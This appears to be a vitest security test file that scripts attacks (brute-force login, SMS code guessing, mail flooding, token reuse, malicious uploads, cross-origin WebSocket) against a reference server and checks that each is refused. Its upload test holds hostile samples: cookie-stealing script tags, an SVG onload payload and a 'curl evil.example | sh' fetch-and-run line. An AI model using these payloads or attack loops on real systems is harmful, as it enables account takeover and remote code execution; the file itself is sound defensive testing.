// A scripted attack on the reference server, as anyone on the internet or a signed-in resident
// would run it, with the limits a production server has. Every attack must end refused.
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import WebSocket from 'ws';
import { DEFAULT_MESSAGE_LIMITS } from './routes/account';
import { DEMO_USERS } from './seed/users';
import { startReferenceServer, type RunningServer } from './test-support/reference-server';
import { signIn } from './test-support/sign-in';
import { testPhoto } from './test-support/photos';

const json = { 'content-type': 'application/json' };

describe('scripted attacks on a server with production limits', () => {
  let server: RunningServer;
  beforeAll(async () => {
    server = await startReferenceServer({}, { loginAttemptsPerMinute: 10, photos: 'disk' });
  });
  afterAll(() => server.close());

  const post = (path: string, body: unknown, headers: Record<string, string> = json) =>
    fetch(`${server.apiBase}${path}`, { method: 'POST', headers, body: JSON.stringify(body) });

  async function resident(like = 'mario.rossi'): Promise<{ username: string; password: string; headers: Record<string, string> }> {
    const made = await fetch(`${server.origin}/test-control/accounts`, { method: 'POST', headers: json, body: JSON.stringify({ like }) });
    const { data } = (await made.json()) as { data: { username: string; password: string } };
    const token = ((await (await post('/token', { ...data, secret: server.edition.secret })).json()) as { token: string }).token;
    return { ...data, headers: { ...json, authorization: `Token ${token}` } };
  }

  const outbox = async (query: string) =>
    ((await (await fetch(`${server.origin}/outbox/messages?${query}&limit=500`)).json()) as { data: { kind: string; body: string }[] })
      .data;

  it('brute force of one account from a hundred addresses: ten guesses checked, the right password among the rest refused', async () => {
    const victim = DEMO_USERS[1]!;
    const guesses = Array.from({ length: 100 }, (_, i) => (i === 50 ? victim.password : `guess-${i}`));
    const statuses: number[] = [];
    for (const [i, password] of guesses.entries()) {
      const response = await server.app.inject({
        method: 'POST',
        url: '/api/v1/token',
        remoteAddress: `198.18.0.${i + 1}`,
        payload: { username: victim.username, password, secret: server.edition.secret },
      });
      statuses.push(response.statusCode);
    }
    expect(statuses.filter((status) => status === 401).length).toBeLessThanOrEqual(10);
    expect(statuses[50]).toBe(429);
    expect(statuses.filter((status) => status === 200)).toEqual([]);
  });

  it('SMS code guessing across re-sends: at most five texts and ten guesses a day, never confirmed', async () => {
    const attacker = await resident();
    const number = '3490001234';
    let texts = 0;
    let checked = 0;
    let confirmed = false;
    // The script's guesses skip the real code: what stops it must be the limit, not luck.
    for (let round = 0; round < 50 && !confirmed; round += 1) {
      const resent = await fetch(`${server.apiBase}/registration`, {
        method: 'PUT',
        headers: attacker.headers,
        body: JSON.stringify({ phone: number }),
      });
      if (resent.status === 200) texts += 1;
      const code = /\b(\d{4})\b/.exec((await outbox(`to=${number}`))[0]?.body ?? '')?.[1];
      for (let guess = 1000 + round * 10; guess < 1010 + round * 10; guess += 1) {
        if (String(guess) === code) continue;
        const status = (await post('/phone-activation', { code: String(guess) }, attacker.headers)).status;
        if (status === 400) checked += 1;
        if (status === 200) confirmed = true;
      }
    }
    expect(confirmed).toBe(false);
    expect(texts).toBeLessThanOrEqual(DEFAULT_MESSAGE_LIMITS.perDestinationPerDay);
    expect(checked).toBeLessThanOrEqual(DEFAULT_MESSAGE_LIMITS.wrongCodesPerDay);
    expect((await outbox(`to=${number}`)).length).toBe(texts);
  });

  it('a flood of confirmation e-mails to one address: five sent, the rest refused', async () => {
    const attacker = await resident();
    const statuses: number[] = [];
    for (let i = 0; i < 30; i += 1) {
      const again = i % 2 === 0 ? 'victim@example.org' : 'Victim@Example.org';
      const response = await fetch(`${server.apiBase}/registration`, {
        method: 'PUT',
        headers: attacker.headers,
        body: JSON.stringify({ email: again }),
      });
      statuses.push(response.status);
    }
    expect(statuses.filter((status) => status === 429).length).toBe(25);
    expect((await outbox('to=victim@example.org')).length + (await outbox('to=Victim@Example.org')).length).toBe(5);
  });

  it('user names probed through the password recovery: every name answered alike', async () => {
    const answers = await Promise.all(
      ['mario.rossi', 'nobody.at.all', 'luca.verdi'].map(async (username) => {
        const response = await post('/forgot-password', { username, secret: server.edition.secret });
        return [response.status, await response.json()];
      }),
    );
    expect(new Set(answers.map((answer) => JSON.stringify(answer))).size).toBe(1);
  });

  it('a stolen refresh token used after its owner refreshed: refused, and the whole sign-in with it', async () => {
    const owner = await signIn(server, DEMO_USERS[2]!.username);
    const copy = owner.refreshToken;
    const renewed = (await (await post('/token/refresh', { refresh_token: owner.refreshToken })).json()) as Record<string, string>;
    expect((await post('/token/refresh', { refresh_token: copy })).status).toBe(401);
    expect((await post('/token/refresh', { refresh_token: renewed.refresh_token })).status).toBe(401);
    expect((await fetch(`${server.apiBase}/status`, { headers: { authorization: `Token ${renewed.token}` } })).status).toBe(401);
  });

  it('six photos of 15 MB in one request: refused with 413, nothing written', async () => {
    const attacker = await resident();
    const created = await post('/user-reports', { type: 'generic_user_report', data: {} }, attacker.headers);
    const id = ((await created.json()) as { data: { id: number } }).data.id;
    const form = new FormData();
    const part = new Uint8Array(15 * 1024 * 1024 - 1024);
    part.set(await testPhoto('png'));
    for (let i = 0; i < 6; i += 1) form.append('images', new Blob([part], { type: 'image/png' }), 'blob');
    const token = attacker.headers.authorization!.replace(/^Token /, '');
    const response = await fetch(`${server.apiBase}/user-reports/${id}/attachments`, {
      method: 'POST',
      headers: { authorization: `Bearer ${token}` },
      body: form,
    });
    expect(response.status).toBe(413);
    expect(readdirSync(join(server.dataDir, 'user-reports', String(id)))).toEqual([]);
  });

  it('files that are no photos, sent as photos: refused with 415, and markup after a real picture is not kept', async () => {
    const attacker = await resident();
    const token = attacker.headers.authorization!.replace(/^Token /, '');
    const upload = async (bytes: Uint8Array<ArrayBuffer> | string, type: string) => {
      const created = await post('/user-reports', { type: 'generic_user_report', data: {} }, attacker.headers);
      const id = ((await created.json()) as { data: { id: number } }).data.id;
      const form = new FormData();
      form.append('images', new Blob([bytes], { type }), 'blob');
      const response = await fetch(`${server.apiBase}/user-reports/${id}/attachments`, {
        method: 'POST',
        headers: { authorization: `Bearer ${token}` },
        body: form,
      });
      return { status: response.status, id };
    };
    const refused = await Promise.all([
      upload('<html><script>alert(document.cookie)</script></html>', 'image/png'),
      upload('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>', 'image/png'),
      upload('#!/bin/sh\ncurl evil.example | sh\n', 'image/gif'),
      upload(new Uint8Array(0), 'image/png'),
    ]);
    expect(refused.map((entry) => entry.status)).toEqual([415, 415, 415, 415]);
    const png = await testPhoto('png');
    const polyglot = new Uint8Array([...png, ...Buffer.from('<html><script>alert(1)</script></html>')]);
    const kept = await upload(polyglot, 'image/png');
    expect(kept.status).toBe(200);
    const [file] = readdirSync(join(server.dataDir, 'user-reports', String(kept.id)));
    expect(readFileSync(join(server.dataDir, 'user-reports', String(kept.id), file!)).includes('<script>')).toBe(false);
  });

  it('a page of another site opening the device bridge: refused before the upgrade', async () => {
    const status = await new Promise<number>((done) => {
      const socket = new WebSocket(`${server.origin.replace(/^http/, 'ws')}/bridge/ble`, { origin: 'https://evil.example' });
      socket.on('error', () => undefined);
      socket.once('open', () => {
        socket.close();
        done(101);
      });
      socket.once('unexpected-response', (request, response) => {
        done(response.statusCode ?? 0);
        request.destroy();
      });
    });
    expect(status).toBe(403);
  });
});
